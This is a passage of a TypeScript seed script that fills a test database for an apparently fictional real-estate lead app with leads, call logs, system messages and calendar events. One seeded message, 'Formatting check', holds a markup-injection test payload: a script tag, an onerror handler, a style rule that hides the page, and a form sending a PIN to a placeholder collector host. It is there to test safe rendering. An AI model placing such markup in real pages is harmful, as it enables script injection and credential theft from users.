        // say 'Hot - Prospect'. A single entry counts as the last. User 2 stands in where no agent
        // is known.
        history.run(
          leadId,
          agent ?? previousAgent ?? 2,
          atMinute(-(entries - h) * rng.int(1, 5) * DAY),
          h === entries - 1 ? (STATUS_WORDS[status] ?? 'Updated') : h === 0 ? 'New Lead' : 'Hot - Prospect',
          rng.pick(HISTORY_NOTES),
        );
      }
      const calls = rng.int(0, 3);
      for (let c = 0; c < calls; c++) {
        // Goes back at least one day and adds at most 36,000 seconds, or ten hours, so the call
        // always started in the past.
        const start = addMs(now, -rng.int(1, 60) * DAY + rng.int(0, 36_000) * 1000);
        const outcome = rng.int(0, CALL_OUTCOMES.length - 1);
        callLog.run(
          leadId,
          agent ?? previousAgent,
          formatDateTime(start),
          outcome === 1 ? null : formatDateTime(addMs(start, rng.int(20, 600) * 1000)),
          CALL_OUTCOMES[outcome],
          outcome === 1 ? 0 : 1,
        );
      }
      const groupPlans = plansByGroup.get(group);
      if (groupPlans && rng.chance(0.35)) {
        // Keeps plans without a type and those whose type is among the lead's letters: 'b,s' fits
        // buyer, seller and general plans.
        const fitting = groupPlans.filter((p) => !p.type || prospect.split(',').includes(p.type));
        const chosen = rng.pick(fitting);
        // pick returns undefined if nothing fits, and the lead then simply gets no plan.
        if (chosen) leadPlan.run(leadId, chosen.id);
      }
    }
  }

  function seedMessages(db: DB) {
    const message = db.prepare(
      'INSERT INTO system_messages (id, company_id, subject, body, last_modified, is_active) VALUES (?, ?, ?, ?, ?, 1)',
    );
    // Each pair is subject and HTML body. The position gives the id, which the recipient lists and
    // read marks below refer to, so new messages belong at the end.
    const messages: [string, string][] = [
      [
        'Welcome to the mobile app',
        '<p>Welcome! Your leads now follow you everywhere.</p><p>Read the <a href="https://help.marrowfin.test/getting-started">getting started guide</a> to learn the basics.</p>',
      ],
      [
        'Training webinar on Thursday',
        '<p>Join our <strong>lead follow-up</strong> webinar this Thursday at 2 PM.</p><p><a href="https://training.marrowfin.test/webinars/follow-up">Register here</a>.</p>',
      ],
      [
        'Formatting check',
        '<p>This message carries markup that must be shown safely.</p><script>alert("script ran")</script><img src="x" onerror="alert(\'image handler ran\')"><form action="https://collector.invalid/steal"><input name="pin" placeholder="Enter your PIN"><button>Send</button></form><style>body { display: none; }</style><p>End of message.</p>',
      ],
      ['Holiday office hours', '<p>All offices close at 3 PM on Friday. Leads keep routing as usual.</p>'],
      [
        'CRM sync is available',
        '<p>You can now sync leads to the company CRM from the lead update screen.</p><ul><li>Choose <em>Sync to CRM</em></li><li>Check the status on the lead card</li></ul>',
      ],
      ['Response times this month', '<p>Average first response: <b>6 minutes</b>. Keep it up!</p>'],
    ];
    messages.forEach(([subject, body], i) => {
      // Each message is two days and one hour older than the one before: the first dates from one
      // day ago, the third from five days and two hours ago.
      message.run(i + 1, 1, subject, body, at(-(i * 2 + 1) * DAY - i * HOUR));
    });
    message.run(7, 2, 'Welcome to Cedar Ridge', '<p>Welcome aboard.</p>', at(-DAY));

    const recipient = db.prepare(
      'INSERT INTO system_message_users (message_id, user_id, read_at) VALUES (?, ?, ?)',
    );
    const companyUsers = db.prepare('SELECT id, company_id FROM users').all() as {
      id: number;
      company_id: number;
    }[];
    // Read marks differ per user: the agent has read two, the admin one, the others none.
    const readBy: Record<number, number[]> = { 1: [1, 5], 2: [1], 5: [4] };
    for (const u of companyUsers) {
      const ids = u.company_id === 1 ? [1, 2, 3, 4, 5, 6] : [7];
      // Users missing from readBy get null, which marks the message as unread. A read one is dated
      // as many hours back as its id, so message 5 was read five hours ago.
      for (const id of ids) recipient.run(id, u.id, readBy[u.id]?.includes(id) ? at(-HOUR * id) : null);
    }
  }

  function seedEvents(db: DB, rng: Rng, now: Date) {
    const insert = db.prepare(
      'INSERT INTO events (user_id, lead_id, date_start, date_end, name, description, completed) VALUES (?, ?, ?, ?, ?, ?, ?)',
    );
    // The second parameter switches off the agent filter when it is 0. An administrator who takes
    // no leads, such as user 3, then gets the company's first 12.
    const leadsOf = db.prepare(
      'SELECT id, first_name, last_name FROM leads WHERE company_id = 1 AND (agent_id = ? OR ? = 0) ORDER BY id LIMIT 12',
    );
    const names = ['Showing', 'Listing appointment', 'Call back', 'Open house', 'Closing', 'Coffee meeting'];
    const users = db.prepare('SELECT id, takes_leads FROM users WHERE company_id = 1').all() as {
      id: number;
      takes_leads: number;
    }[];
    for (const u of users) {
      const leads = leadsOf.all(u.id, u.takes_leads ? u.id : 0) as {
        id: number;
        first_name: string;
        last_name: string;
      }[];
      // User 4 holds no leads and is skipped here; otherwise the modulo by zero below would find
      // no lead to name.
      if (leads.length === 0) continue;
      // The fixed logins get 8 events, the generated agents 3.
      const count = u.id <= 5 ? 8 : 3;
      for (let i = 0; i < count; i++) {
        const lead = leads[i % leads.length];
        // Spreads the events over two weeks: 3 events fall on days 0, 4 and 9, and the last of 8
        // on day 12.
        const dayOffset = Math.floor((i * 14) / count);
        const name = `${names[i % names.length]} with ${lead.first_name} ${lead.last_name}`;
        if (i % 3 === 2) {
          // An all-day event is stored as a bare date without a time, the same for start and end.
          const day = formatDate(addMs(now, dayOffset * DAY));
          insert.run(u.id, lead.id, day, day, name, 'All-day event', 0);
        } else {
          const start = new Date(now.getTime() + dayOffset * DAY);
          // Midnight, early afternoon and mornings, so both halves of the day show.
          start.setHours(i === 0 ? 0 : i % 2 ? 14 : 9 + rng.int(0, 2), i % 2 ? 5 : 30, 0, 0);
          insert.run(
            u.id,
            lead.id,
            formatDateTime(start),
            formatDateTime(addMs(start, HOUR)),
            name,
            `Meet ${lead.first_name} to talk about the next steps.`,
            0,
          );
        }
      }
    }
  }
}
